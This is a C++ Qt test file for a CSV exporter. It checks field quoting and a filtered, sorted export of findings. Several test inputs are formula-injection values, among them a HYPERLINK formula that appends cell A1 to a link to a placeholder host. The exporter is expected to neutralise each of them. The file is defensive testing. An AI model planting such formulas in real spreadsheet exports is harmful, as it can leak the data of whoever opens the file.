/*
 * Checks the text that CsvQuote makes of one field and the file that ExportFindingsCsv writes for
 * a whole model. Quoting is tested from a data table whose rows pair an input with its exact
 * result. The export test then takes the full path: findings go into a model, a filter and a sort
 * decide what it shows, and the written file is compared character by character. A last case
 * expects an exception when the file cannot be created.
 */
#include "ui/CsvExport.h"

#include "FindingFixtures.h"
#include "TestUtil.h"
#include "UiTestSupport.h"
#include "core/FileUtil.h"
#include "core/PrintableText.h"
#include "ui/FindingsModel.h"

#include <QtTest>
#include <functional>
#include <memory>

class TCsvExportTest : public QObject {
    Q_OBJECT

private slots:
    void Quoting_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("quoted");
        QTest::newRow("empty") << ""
                               << "\"\"";
        QTest::newRow("plain") << "Form1.Caption"
                               << "\"Form1.Caption\"";
        QTest::newRow("quotes doubled") << "say \"Ok\""
                                        << "\"say \"\"Ok\"\"\"";
        QTest::newRow("comma and line break kept") << "a,\nb"
                                                   << "\"a,\nb\"";
        // A leading equals sign gets an apostrophe in front, so that a spreadsheet takes the cell
        // as text and not as a formula.
        QTest::newRow("formula") << "=HYPERLINK(\"http://x/\"&A1)"
                                 << "\"'=HYPERLINK(\"\"http://x/\"\"&A1)\"";
        // The expected text is built with PrintableText because the tab and the carriage return
        // are control characters.
        for (const char* start : {"+1", "-1", "@SUM(A1)", "\tx", "\rx"})
            QTest::newRow(start) << start
                                 << QString::fromStdString("\"'" + PrintableText(start) + "\"");
        QTest::newRow("sign inside") << "a-b=c"
                                     << "\"a-b=c\"";
    }

    void Quoting() {
        QFETCH(QString, text);
        QFETCH(QString, quoted);
        QCOMPARE(QString::fromStdString(CsvQuote(text.toStdString())), quoted);
    }

    // Only the shown findings, in the shown order, with paths relative to the base folder, also
    // above it.
    void WritesTheShownRows() {
        TFindingsModel model;
        model.SetBaseFolder("/p/");
        model.Append({Warning("/p/src/a.dfm", 3, "Form1.Caption", "Unknown word \"Ok\""),
                      Finding(fsInfo, "/p/b.dfm", 0, "dfm", "two\nlines, \"quoted\""),
                      Finding(fsError, "/p/c.cpp", 7, "comment", "filtered out"),
                      Finding(fsError, "/outside/d.cpp", 1, "comment", "kept, with ../")});
        // The filter "w" matches "word", "two" and "with" but nothing in the c.cpp finding, so
        // that one stays out of the file.
        model.SetFilter({"w", true, {}, nullptr});
        model.SortBy(lcLine);
        TTempDir dir;
        const std::string csvFile = dir / "out.csv";
        ExportFindingsCsv(model, csvFile);
        // Sorted by line the rows are 0, 1 and 3. The line number is the one column without
        // quotes, and a line of 0 is written as 0.
        QCOMPARE(ReadTestFile(csvFile),
                 std::string("Severity,File,Line,Context,Message\n"
                             "\"Info\",\"b.dfm\",0,\"dfm\",\"two\nlines, \"\"quoted\"\"\"\n"
                             "\"Error\",\"../outside/d.cpp\",1,\"comment\",\"kept, with ../\"\n"
                             "\"Warning\",\"src/a.dfm\",3,\"Form1.Caption\",\"Unknown word "
                             "\"\"Ok\"\"\"\n"));
    }

    void AFileThatCannotBeWrittenRaises() {
        TFindingsModel model;
        TTempDir dir;
        QVERIFY_THROWS_EXCEPTION(EInOutError,
                                 ExportFindingsCsv(model, dir / "missing-folder/out.csv"));
    }
};

static const int CsvExportTestRegistered =
    RegisterUiTest([] { return std::make_unique<TCsvExportTest>(); });

#include "CsvExportTest.moc"
